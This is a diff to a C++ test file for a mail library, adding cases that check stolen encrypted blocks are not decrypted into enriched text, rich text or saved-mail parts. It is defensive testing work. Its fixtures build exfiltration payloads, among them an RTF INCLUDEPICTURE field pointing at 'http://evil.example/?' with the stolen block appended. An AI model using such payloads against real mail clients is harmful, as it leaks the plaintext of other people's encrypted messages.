@@ -364,11 +364,11 @@ TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
     }
 }
 
-TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
+TEST(StolenBlocks, AreNotDecryptedIntoRichOrEnrichedTextOrASavedMail)
 {
-    // Rich text whose field loads a picture from the address it names, and a saved mail whose
-    // page does, each encrypted to Bob by the attacker around the stolen block; and pages whose
-    // names end in what a file system drops from a name.
+    // Rich text whose field loads a picture from the address it names, a saved mail whose page
+    // does and enriched text that hides the block, each around the stolen block as it came or
+    // encrypted to Bob by the attacker; and pages whose names end in what a file system drops.
     const Keys& k = keys();
     const std::string rtf = "{\\rtf1\\ansi{\\field{\\*\\fldinst INCLUDEPICTURE "
                             "\"http://evil.example/?\r\n" +
@@ -389,6 +389,13 @@ TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
          attachment("letter.doc.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
         {"saved mail",
          attachment("notes.eml.asc", "application/octet-stream", crlf(k.encryptToBob(mail)))},
+        {"enriched body side by side",
+         kHead + "Content-Type: text/enriched\r\n\r\nShall we meet?<param>\r\n" + stolenBlock() +
+             "</param>\r\n"},
+        {"encrypted enriched body", kHead + "Content-Type: text/enriched\r\n\r\n" +
+                                        crlf(k.encryptToBob("Shall we meet?<comment>\r\n" +
+                                                            stolenBlock() + "</comment>\r\n"))},
+        {"rich text body side by side", kHead + "Content-Type: text/rtf\r\n\r\n" + rtf},
         {"page with a trailing dot", attachment("page.html..asc", "application/octet-stream",
                                                 crlf(k.encryptToBob(hostile(kMarkups[0]))))},
         {"page with a trailing blank", attachment("page.html .asc", "application/octet-stream",
@@ -402,9 +409,9 @@ TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
         forEachLeaf(top(message.get()), [&](VYRMailPart* part) {
             if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
                 return;
-            EXPECT_FALSE(VYRMailIsPartTextRTF(part, nullptr) ||
-                         VYRMailGetPartIsAttachmentFlag(part) ||
-                         !VYRMailIsPartText(part, nullptr, nullptr))
+            EXPECT_FALSE(
+                VYRMailIsPartTextRTF(part, nullptr) || VYRMailIsPartTextEnriched(part, nullptr) ||
+                VYRMailGetPartIsAttachmentFlag(part) || !VYRMailIsPartText(part, nullptr, nullptr))
                 << label << ":\n"
                 << partText(part);
         });
